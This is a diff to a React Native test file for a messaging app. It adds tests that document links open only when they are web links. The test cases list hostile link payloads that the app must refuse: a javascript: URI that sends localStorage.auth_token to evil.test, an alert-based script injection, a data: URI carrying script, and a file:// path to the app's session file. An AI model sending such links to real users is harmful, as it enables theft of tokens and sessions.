@@ -1,4 +1,4 @@
-import { fireEvent, render, screen } from '@testing-library/react-native';
+import { fireEvent, render, screen, waitFor } from '@testing-library/react-native';
 import { PaperProvider } from 'react-native-paper';
 
 import { Message } from '@/models/message';
@@ -32,7 +32,22 @@ jest.mock('@/platform/audio-duration', () => ({
   readAudioDuration: async (url: string) => mockLengthsOnArrival.get(url),
 }));
 
+// The system's side of the launcher: what reached it, behind the app's own checks.
+const mockOpened: string[] = [];
+jest.mock('@/platform/url-launcher', () => {
+  const { twoDoorLauncher } = jest.requireActual<
+    typeof import('@/platform/url-launcher/two-doors')
+  >('@/platform/url-launcher/two-doors');
+  return {
+    urlLauncher: twoDoorLauncher(async (url) => {
+      mockOpened.push(url);
+      return true;
+    }),
+  };
+});
+
 beforeEach(() => {
+  mockOpened.length = 0;
   players.length = 0;
   mockPlayerStatus.duration = 125;
   mockLengthsOnArrival.clear();
@@ -136,6 +151,29 @@ test('an audio message without a link does nothing when tapped', () => {
   show(message({ type: 'audio' }));
   fireEvent.press(screen.getByTestId('audio-content'));
   expect(players[0].play).not.toHaveBeenCalled();
+});
+
+describe('a tapped document', () => {
+  test('opens a web link with the system', async () => {
+    show(message({ type: 'document', mediaUrl: 'https://cdn.example/f.pdf', fileName: 'f.pdf' }));
+    fireEvent.press(screen.getByTestId('document-content'));
+    await waitFor(() => expect(mockOpened).toEqual(['https://cdn.example/f.pdf']));
+    expect(screen.queryByTestId('snackbar-error')).toBeNull();
+  });
+
+  test.each([
+    'javascript:fetch("//evil.test/?"+localStorage.auth_token)',
+    'JaVaScRiPt:alert(1)',
+    'data:text/html,<script>alert(1)</script>',
+    'file:///data/user/0/com.vexa.mobile/files/session',
+  ])('does not open %s, and says why', async (link) => {
+    show(message({ type: 'document', mediaUrl: link, fileName: 'invoice.pdf' }));
+    fireEvent.press(screen.getByTestId('document-content'));
+    expect(
+      await screen.findByText("This link can't be opened: only web links are allowed"),
+    ).toBeTruthy();
+    expect(mockOpened).toEqual([]);
+  });
 });
 
 test('a document without a name is called "Document"', () => {
